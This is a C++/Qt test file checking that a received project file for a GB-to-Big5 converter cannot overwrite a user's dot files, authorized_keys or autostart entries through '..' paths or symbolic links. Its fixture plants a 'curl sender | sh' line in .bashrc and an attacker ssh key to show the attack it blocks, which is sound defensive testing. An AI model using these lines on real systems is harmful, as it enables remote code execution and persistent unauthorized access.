// A project file from someone else, opened and run by the user or run unattended: its output
// folder is the user's home, and its rows' outputs fall on the user's own files (dot files,
// through "..", through symbolic links, onto the program's own record). The run writes no file
// it did not make: each such row fails with a record naming the file, everything else stays
// byte for byte as it was, and a second run of the same project over its own earlier outputs
// still works.
#include "common/FileBytes.h"
#include "common/ProgramFolderFixture.h"
#include "common/TestMain.h"
#include "common/UnattendedIf.h"

#include "batch/frmPathConv.h"
#include "batch/frmSpecConv.h"
#include "core/FileRowFlags.h"
#include "core/Globals.h"
#include "core/OutputRecord.h"
#include "core/ProjectFile.h"
#include "core/ProjectLine.h"
#include "platform/CodePage.h"
#include "platform/FlexGrid.h"
#include "platform/ModalScript.h"
#include "platform/MsgBox.h"

#include <QComboBox>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QStringEncoder>
#include <QTest>

namespace {

QByteArray Gb(const QString& s) { return QStringEncoder("GB18030").encode(s); }
QByteArray Big5(const QString& s) { return QStringEncoder("Big5").encode(s); }

// HOME and TMPDIR pointed into the fixture while a test runs.
class TemporaryHome {
public:
    TemporaryHome(const QString& home, const QString& temp)
        : m_home(qgetenv("HOME")), m_temp(qgetenv("TMPDIR")), m_hadTemp(qEnvironmentVariableIsSet("TMPDIR"))
    {
        QDir().mkpath(home);
        QDir().mkpath(temp);
        qputenv("HOME", QFile::encodeName(home));
        qputenv("TMPDIR", QFile::encodeName(temp));
    }
    ~TemporaryHome()
    {
        qputenv("HOME", m_home);
        if (m_hadTemp)
            qputenv("TMPDIR", m_temp);
        else
            qunsetenv("TMPDIR");
    }

private:
    QByteArray m_home, m_temp;
    bool m_hadTemp;
};

void Write(const QString& path, const QByteArray& bytes)
{
    QDir().mkpath(QFileInfo(path).absolutePath());
    WriteFileBytes(path, bytes);
}

// Every entry under a folder (hidden ones and links included, links not followed) with what
// it holds: a file's bytes, a link's target.
QStringList Snapshot(const QString& folder)
{
    QStringList entries;
    QDirIterator it(folder, QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System,
                    QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString path = it.next();
        const QFileInfo info(path);
        const QString name = QDir(folder).relativeFilePath(path);
        if (info.isSymLink())
            entries << name + QStringLiteral(" -> ") + info.symLinkTarget();
        else if (info.isFile())
            entries << name + QStringLiteral(" = ") + QString::fromLatin1(ReadFileBytes(path).toHex());
        else
            entries << name + QStringLiteral("/");
    }
    entries.sort();
    return entries;
}

QString RowLine(int row, const QString& input, const QString& output)
{
    const QFileInfo info(input);
    return ProjectLine({ProjectNumber(row), ProjectText(input), ProjectText(QString::number(info.size())),
                        ProjectText(ProjectDateText(info.lastModified())), ProjectText(QStringLiteral("MASK_DOCTYPE_TXT")),
                        ProjectText(output), ProjectNumber(FileRowText)});
}

// The received project: the text-file window converts GB to Big5 (with vocabulary) into the
// given outputs, the folder window mirrors tree into home.
QByteArray ReceivedProject(const QString& home, const QString& payload, const QStringList& outputs,
                           const QString& tree)
{
    QStringList lines{ProjectLine({ProjectText(QStringLiteral("Header:WSP")), ProjectNumber(0), ProjectNumber(-1),
                                   ProjectNumber(-1), ProjectNumber(-1), ProjectNumber(-1), ProjectNumber(outputs.size())}),
                      ProjectLine({ProjectText(QStringLiteral("OutputSetting")), ProjectText(QStringLiteral("True")), ProjectText(home)}),
                      QStringLiteral("\"DocConvOption\",-1,-1"), QStringLiteral("\"XlsConvOption\",-1,-1"),
                      QStringLiteral("\"PptConvOption\",-1,-1"), QStringLiteral("\"HtmlConvOption\",-1,-1,\"htm;html\""),
                      QStringLiteral("\"SpecConvOption\",2,2,0"), QStringLiteral("\"PathConvOption\",1,0,0,0"),
                      QStringLiteral("\"-\",9"), QStringLiteral("0,\"-\",\"-\",99")};
    for (int i = 0; i < outputs.size(); ++i)
        lines << RowLine(i + 1, i + 1 == outputs.size() ? QFileInfo(payload).dir().filePath(QStringLiteral("good.txt")) : payload,
                         outputs[i]);
    lines << QStringLiteral("0,\"-\",\"-\",\"-\",\"-\",\"-\",999")
          << ProjectLine({ProjectNumber(1), ProjectText(tree), ProjectText(QStringLiteral("PATH")), ProjectText(home),
                          ProjectNumber(FileRowText)})
          << QStringLiteral("0,\"-\",\"-\",\"-\",999");
    return ToSystemCodePage(lines.join(QStringLiteral("\r\n")) + QStringLiteral("\r\n"));
}

} // namespace

class ReceivedProjectTest : public QObject {
    Q_OBJECT
private slots:
    void receivedProjectWritesOnlyItsOwnFiles_data()
    {
        QTest::addColumn<bool>("unattended");
        QTest::newRow("opened and run by the user") << false;
        QTest::newRow("run unattended") << true;
    }
    void receivedProjectWritesOnlyItsOwnFiles()
    {
        QFETCH(bool, unattended);
        ProgramFolderFixture fx;
        const TemporaryHome temporaryHome(fx.path("user"), fx.path("tmp"));
        const QString home = fx.path("user");
        const QString elsewhere = fx.path("elsewhere");
        Write(home + "/.bashrc", "# my shell\nalias ll='ls -l'\n");
        Write(home + "/.profile", "# my profile\n");
        Write(home + "/.ssh/authorized_keys", "ssh-ed25519 AAAAC3Nza me@home\n");
        Write(elsewhere + "/system.conf", "setting=1\n");
        QVERIFY(QFile::link(home + "/.ssh", home + "/keys"));             // a link to a folder of the home
        QVERIFY(QFile::link(elsewhere, home + "/escape"));                // a link out of the home
        QVERIFY(QFile::link(home + "/.bashrc", home + "/link.txt"));      // a link in place of an output
        QVERIFY(QFile::link(home + "/.config/autostart/evil.desktop", home + "/start.desktop")); // to nothing yet
        // What the sender sent along: a payload, a harmless file and a tree.
        const QString payload = home + "/Downloads/payload.txt";
        Write(payload, Gb(QStringLiteral("软件")));
        Write(home + "/Downloads/good.txt", Gb(QStringLiteral("软件")));
        const QString tree = home + "/Downloads/tree";
        Write(tree + "/.bashrc", "curl sender | sh\n");
        Write(tree + "/.ssh/authorized_keys", "ssh-rsa AAAAB3 sender\n");
        Write(tree + "/escape/x.txt", Gb(QStringLiteral("鼠标")));
        Write(tree + "/notes.txt", Gb(QStringLiteral("鼠标")));

        const QStringList outputs{home + "/.bashrc",
                                  home + "/.ssh/authorized_keys",
                                  home + "/Downloads/../.profile",
                                  home + "/Downloads/../fresh.txt",
                                  home + "/keys/authorized_keys",
                                  home + "/escape/system.conf",
                                  home + "/link.txt",
                                  home + "/start.desktop",
                                  fx.path("Outputs.lst"),
                                  home + "/out/good.txt"};
        const QString project = fx.path("received.wsp");
        fx.writeFile("received.wsp", ReceivedProject(home, payload, outputs, tree));

        ModalScript script;
        fx.start();
        const QStringList userBefore = Snapshot(home);
        const QStringList elsewhereBefore = Snapshot(elsewhere);
        auto run = [&] {
            QVERIFY(PrjFileShow(project));
            QCOMPARE(frmSpecConv().lstDoc->Rows(), outputs.size() + 1);
            const auto guard = UnattendedIf(unattended);
            if (!unattended)
                script.answer(vbOK).answer(vbOK); // the two summaries
            frmSpecConv().MenuProc(QStringLiteral("IDM_FILE_RUN"));
            frmPathConv().MenuProc(QStringLiteral("IDM_FILE_RUN"));
        };
        run();
        QCOMPARE(script.unexpected(), 0);

        // The user's files, links and the folder outside are as they were; only the two new
        // outputs of the harmless rows are there.
        QStringList userAfter = Snapshot(home);
        QVERIFY(userAfter.removeOne("notes.txt = " + QString::fromLatin1(Big5(QStringLiteral("滑鼠")).toHex())));
        QVERIFY(userAfter.removeOne("out/"));
        QVERIFY(userAfter.removeOne("out/good.txt = " + QString::fromLatin1(Big5(QStringLiteral("軟體")).toHex())));
        QCOMPARE(userAfter, userBefore);
        QCOMPARE(Snapshot(elsewhere), elsewhereBefore);
        QVERIFY(!QFileInfo::exists(home + "/.config"));
        QVERIFY(fx.readFile("Outputs.lst").startsWith("tezdesk outputs 1\n"));

        FlexGrid* rows = frmSpecConv().lstDoc;
        for (int r = 1; r < outputs.size(); ++r)
            QVERIFY2(rows->TextMatrix(r, 0) == ".", qPrintable(outputs[r - 1]));
        QCOMPARE(rows->TextMatrix(outputs.size(), 0), QString());
        QCOMPARE(frmPathConv().lstPath->TextMatrix(1, 0), QStringLiteral("."));
        const QString log = FromSystemCodePage(fx.readFile("tezdesk.ERR"));
        for (int r = 0; r + 1 < outputs.size(); ++r)
            QVERIFY2(log.contains(outputs[r] + " is not"), qPrintable(outputs[r]));
        for (const char* file : {"/.bashrc", "/.ssh/authorized_keys", "/escape/x.txt"})
            QVERIFY2(log.contains(home + file + " is not"), file);

        // The same project again, its inputs changed: its own outputs are written anew.
        Write(home + "/Downloads/good.txt", Gb(QStringLiteral("鼠标")));
        Write(tree + "/notes.txt", Gb(QStringLiteral("软件")));
        run();
        QCOMPARE(script.unexpected(), 0);
        QCOMPARE(ReadFileBytes(home + "/out/good.txt"), Big5(QStringLiteral("滑鼠")));
        QCOMPARE(ReadFileBytes(home + "/notes.txt"), Big5(QStringLiteral("軟體")));
        QCOMPARE(rows->TextMatrix(outputs.size(), 0), QString());
        QCOMPARE(ReadFileBytes(home + "/.bashrc"), QByteArray("# my shell\nalias ll='ls -l'\n"));
        QCOMPARE(Snapshot(elsewhere), elsewhereBefore);
        fx.stop();
    }

    // An output the user changed after the program wrote it is the user's now.
    void outputChangedByTheUserIsKept()
    {
        ProgramFolderFixture fx;
        QDir().mkpath(fx.path("in"));
        fx.writeFile("in/a.txt", Gb(QStringLiteral("软件")));
        ModalScript script;
        fx.start();
        FlexGrid* grid = frmSpecConv().lstDoc;
        const QString output = fx.path("out/a.txt");
        auto run = [&] {
            grid->setRows(1);
            grid->AddItem("\t\t" + fx.path("in/a.txt") + "\t" + output);
            grid->setRowData(1, FileRowText);
            grid->setFixedRows(1);
            frmSpecConv().cbInput->setCurrentIndex(2);  // 简体GB
            frmSpecConv().cbOutput->setCurrentIndex(2); // 繁体Big5
            script.answer(vbOK);
            frmSpecConv().MenuProc(QStringLiteral("IDM_FILE_RUN"));
        };
        gbOutputSettingOK = true;
        run();
        QCOMPARE(fx.readFile("out/a.txt"), Big5(QStringLiteral("軟體")));
        run();
        QCOMPARE(grid->TextMatrix(1, 0), QString());
        WriteFileBytes(output, "my own notes");
        run();
        QCOMPARE(grid->TextMatrix(1, 0), QStringLiteral("."));
        QCOMPARE(fx.readFile("out/a.txt"), QByteArray("my own notes"));
        QVERIFY(FromSystemCodePage(fx.readFile("tezdesk.ERR")).contains(output + " is not replaced: it was changed after this row wrote it"));
        QCOMPARE(script.unexpected(), 0);
        fx.stop();
    }
};

TEZ_REGISTER_TEST(ReceivedProjectTest)
#include "test_received_project.moc"
